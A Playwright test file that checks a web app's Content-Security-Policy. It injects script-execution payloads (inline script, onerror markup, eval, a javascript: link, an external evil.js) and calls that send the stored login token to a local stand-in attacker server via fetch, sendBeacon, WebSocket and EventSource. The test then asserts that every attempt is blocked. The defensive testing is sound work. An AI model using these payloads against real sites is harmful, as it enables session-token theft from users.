import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { expect, type Page } from '@playwright/test';
import {
  expectTopRoute,
  navStack,
  recordConsole,
  resetDemo,
  STUDENTS,
  seedLocalStorage,
  signedInStore,
  test,
} from './support';

/**
 * What got into the app's document as a string of markup (a course name, a banner's title, the
 * reply of a course service that was broken into) would try, on the home screen: run code (each
 * that runs leaves its name in `window.__lmAttacks`), and send the login token elsewhere (the
 * stranger's server sees what arrives).
 */
const CODE_ATTACKS = [
  'inline-script',
  'onerror-markup',
  'eval',
  'new-function',
  'script-src',
  'javascript-link',
];

/**
 * A server on an origin the app never uses (127.0.0.2 is loopback too, and no setting names it):
 * it counts every connection and keeps what it was sent; its script records that it ran.
 */
async function startStranger(): Promise<{
  origin: string;
  connections: () => number;
  received: string[];
  server: Server;
}> {
  const received: string[] = [];
  let connections = 0;
  const server = createServer((request, reply) => {
    let body = '';
    request.on('data', (chunk) => {
      body += chunk;
    });
    request.on('end', () => {
      received.push(`${request.method} ${request.url} ${body}`);
      if (request.url === '/evil.js') {
        reply.writeHead(200, { 'content-type': 'text/javascript', 'access-control-allow-origin': '*' });
        reply.end("window.__lmAttacks.push('script-src');");
      } else {
        reply.writeHead(200, { 'content-type': 'text/plain', 'access-control-allow-origin': '*' });
        reply.end('ok');
      }
    });
  });
  server.on('connection', () => {
    connections += 1;
  });
  server.on('upgrade', (request, socket) => {
    received.push(`UPGRADE ${request.url}`);
    socket.destroy();
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.2', resolve));
  const { port } = server.address() as AddressInfo;
  return { origin: `http://127.0.0.2:${port}`, connections: () => connections, received, server };
}

/** Runs every attack in the app's document; answers the names of those whose code ran. */
async function attack(page: Page, stranger: string): Promise<string[]> {
  await page.evaluate((origin) => {
    const ran: string[] = [];
    (window as unknown as { __lmAttacks: string[] }).__lmAttacks = ran;
    const token = JSON.parse(localStorage.getItem('lm.logined_user_token') ?? '""') as string;
    const tries: Record<string, () => void> = {
      'inline-script': () => {
        const script = document.createElement('script');
        script.textContent = "window.__lmAttacks.push('inline-script')";
        document.body.append(script);
      },
      'onerror-markup': () => {
        const holder = document.createElement('div');
        holder.innerHTML = `<img src="data:," onerror="window.__lmAttacks.push('onerror-markup')">`;
        document.body.append(holder);
      },
      eval: () => {
        // biome-ignore lint/security/noGlobalEval: the attack under test
        eval("window.__lmAttacks.push('eval')");
      },
      'new-function': () => {
        new Function("window.__lmAttacks.push('new-function')")();
      },
      'script-src': () => {
        const script = document.createElement('script');
        script.src = `${origin}/evil.js`;
        document.body.append(script);
      },
      'javascript-link': () => {
        const link = document.createElement('a');
        link.href = "javascript:window.__lmAttacks.push('javascript-link')";
        document.body.append(link);
        link.click();
      },
      fetch: () => {
        void fetch(`${origin}/steal?token=${token}`, { method: 'POST', body: token, mode: 'no-cors' }).catch(
          () => {},
        );
      },
      'send-beacon': () => {
        navigator.sendBeacon(`${origin}/beacon`, token);
      },
      'web-socket': () => {
        new WebSocket(`${origin.replace('http', 'ws')}/socket?token=${token}`);
      },
      'event-source': () => {
        new EventSource(`${origin}/events?token=${token}`);
      },
    };
    // As the page's own code, after this call: code that the test's driver runs itself may eval.
    setTimeout(() => {
      for (const run of Object.values(tries)) {
        try {
          run();
        } catch {
          // A refused eval throws; the others fail quietly.
        }
      }
    });
  }, stranger);
  // Long enough for every request to arrive and every refused load to be reported.
  await page.waitForTimeout(2000);
  return page.evaluate(() => [...(window as unknown as { __lmAttacks: string[] }).__lmAttacks]);
}

let stranger: Awaited<ReturnType<typeof startStranger>>;
test.beforeAll(async () => {
  stranger = await startStranger();
});
test.afterAll(async () => {
  await new Promise((resolve) => stranger.server.close(resolve));
});
test.beforeEach(async ({ page }) => {
  await resetDemo();
  stranger.received.length = 0;
  await seedLocalStorage(page, signedInStore());
  await page.goto('/');
  await expectTopRoute(page, '/home');
});

test.describe('markup that got into the app’s document', () => {
  test.use({ policyViolationsAllowed: true });

  test('runs nothing and reaches no other origin; each refusal is reported once, without the token', async ({
    page,
    policyViolations,
  }) => {
    const log = recordConsole(page);
    const before = stranger.connections();

    expect(await attack(page, stranger.origin)).toEqual([]);
    expect(stranger.connections() - before).toBe(0);
    expect(stranger.received).toEqual([]);

    const socket = stranger.origin.replace('http:', 'ws:');
    const refused = [
      'script-src-elem inline',
      'script-src-attr inline',
      'script-src eval',
      `script-src-elem ${stranger.origin}`,
      `connect-src ${stranger.origin}`,
      `connect-src ${socket}`,
    ];
    const place = (blocked: string) => (/^[a-z]+:\/\//.test(blocked) ? new URL(blocked).origin : blocked);
    expect(new Set(policyViolations.map((v) => `${v.directive} ${place(v.blocked)}`))).toEqual(
      new Set(refused),
    );
    // The app tells the crash reporter once per directive and origin (four requests, two reports);
    // the child sees nothing.
    const reported = log
      .filter((line) => line.startsWith('Content-Security-Policy:'))
      .map((line) => line.split('\n')[0].trim());
    expect(reported.sort()).toEqual(
      refused
        .map((r) => r.replace(' ', ' refused '))
        .map((r) => `Content-Security-Policy: ${r}`)
        .sort(),
    );
    await expect
      .poll(
        () => log.filter((line) => line.startsWith('crash sdk: exception Content-Security-Policy:')).length,
      )
      .toBe(refused.length);
    // The browser's own console names the refused address in full; the app's lines never do.
    const appLines = log.filter((line) => /^(Content-Security-Policy:|crash sdk:)/.test(line));
    expect(appLines.filter((line) => line.includes(STUDENTS.enrolled.token))).toEqual([]);
    expect(await navStack(page)).toEqual(['/home']);
  });
});

test.describe('the same markup in a browser told to ignore the policy', () => {
  test.use({ bypassCSP: true });

  test('does its work: the check above would see an attack that ran', async ({ page }) => {
    const token = STUDENTS.enrolled.token;
    expect(new Set(await attack(page, stranger.origin))).toEqual(new Set(CODE_ATTACKS));
    expect(stranger.received).toEqual(
      expect.arrayContaining([
        `POST /steal?token=${token} ${token}`,
        `POST /beacon ${token}`,
        `UPGRADE /socket?token=${token}`,
        `GET /events?token=${token} `,
      ]),
    );
  });
});
